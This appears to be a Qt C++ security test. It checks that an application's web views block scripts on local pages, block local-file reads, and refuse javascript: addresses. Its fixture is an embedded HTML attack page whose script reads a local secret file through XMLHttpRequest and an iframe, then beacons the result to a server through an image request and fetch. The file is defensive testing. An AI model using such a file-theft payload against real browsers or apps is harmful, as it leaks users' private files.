// The web views' guard: local pages run no script (but the program's own pages that need one),
// read no local file from a script and reach no web server; web pages run theirs; an address
// that would run something is never loaded.
#include "ui/platform/appdata.h"
#include "ui/platform/webbrowser.h"
#include "ui/platform/webview.h"
#include "local_web_server.h"
#include "ui_test_main.h"
#include "web_test_helpers.h"

#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <filesystem>
#include <fstream>

using namespace orvanel;
using namespace orvanel::ui;

using webtest::writeBytes;

class WebSecurityTest : public QObject {
    Q_OBJECT

private slots:
    // A page that reads a local file and sends it to a web server, from a script and through
    // a picture.
    void localPagesReadNoFileAndReachNoServer() {
        webtest::LocalWebServer server;
        QVERIFY(server.listening());
        server.serve("/page.htm", "<html><head><title>web</title></head><body>w"
                                  "<script>document.title = 'web script';</script></body></html>");
        QTemporaryDir data, user;
        writeBytes(data.filePath("tools/secret.txt"), "secret");
        setDataFolder(DataFolder(data.path().toStdString(), user.path().toStdString()));
        const std::string host = server.url("").toString().toStdString();
        const std::string attack =
            "<html><head><title>t</title></head><body>page<img src='" + host + "/picture'><script>"
            "document.title = 'ran';"
            "try { var x = new XMLHttpRequest(); x.open('GET', '" +
            QUrl::fromLocalFile(data.filePath("tools/secret.txt")).toString().toStdString() +
            "', false); x.send(); document.title = 'read ' + x.responseText; }"
            "catch (e) { document.title = 'refused'; }"
            "var f = document.createElement('iframe'); f.src = '" +
            QUrl::fromLocalFile(data.filePath("tools/secret.txt")).toString().toStdString() + "';"
            "f.onload = function () { try { document.title += ' frame ' + f.contentDocument.body.innerText; }"
            "                         catch (e) { document.title += ' frame refused'; } };"
            "document.body.appendChild(f);"
            "new Image().src = '" + host + "/beacon?d=' + encodeURIComponent(document.title);"
            "fetch('" + host + "/fetch').catch(function () {});</script></body></html>";
        WebView view;
        view.resize(400, 300);
        view.show();
        QSignalSpy loaded(&view, &QWebEngineView::loadFinished);

        // A page of the data folder runs no script at all.
        writeBytes(data.filePath("modules/page.htm"), attack);
        view.load(QUrl::fromLocalFile(data.filePath("modules/page.htm")));
        QVERIFY(loaded.wait(20000));
        QCOMPARE(webtest::title(&view), QString("t"));
        QVERIFY(!pageMayRunScripts(QUrl::fromLocalFile(data.filePath("modules/page.htm"))));

        // The scratch page runs its scripts (the parallel-reading pages need them), yet reads no
        // local file, asked for or framed.
        writeBytes(user.filePath("modules/TC/temp.htm"), attack);
        view.load(QUrl::fromLocalFile(user.filePath("modules/TC/temp.htm")));
        QVERIFY(loaded.wait(20000));
        QTRY_VERIFY(webtest::title(&view).startsWith("refused frame"));
        QVERIFY2(!webtest::title(&view).contains("secret"), qPrintable(webtest::title(&view)));

        // A web page runs its scripts.
        view.load(server.url("/page.htm"));
        QVERIFY(loaded.wait(20000));
        QTRY_COMPARE(webtest::title(&view), QString("web script"));
        // Of all that, the server saw the web page only (and its icon).
        QTest::qWait(500);
        QStringList asked = server.requests();
        asked.removeAll("/favicon.ico");
        QCOMPARE(asked, QStringList{"/page.htm"});

        // An address that would run something is never loaded, from wherever it comes.
        WebBrowser browser;
        browser.resize(400, 300);
        browser.show();
        QSignalSpy shown(browser.webView(), &QWebEngineView::loadFinished);
        browser.Navigate(QStringLiteral("javascript:document.title='js'"));
        QVERIFY(shown.wait(20000));
        QVERIFY(webtest::loadedText(browser.webView()).contains("n'est pas affichée"));
        QCOMPARE(webtest::title(browser.webView()), QString());
        setDataFolder({});
    }
};

ORVANEL_UI_TEST_MAIN(WebSecurityTest)
#include "web_security_test.moc"
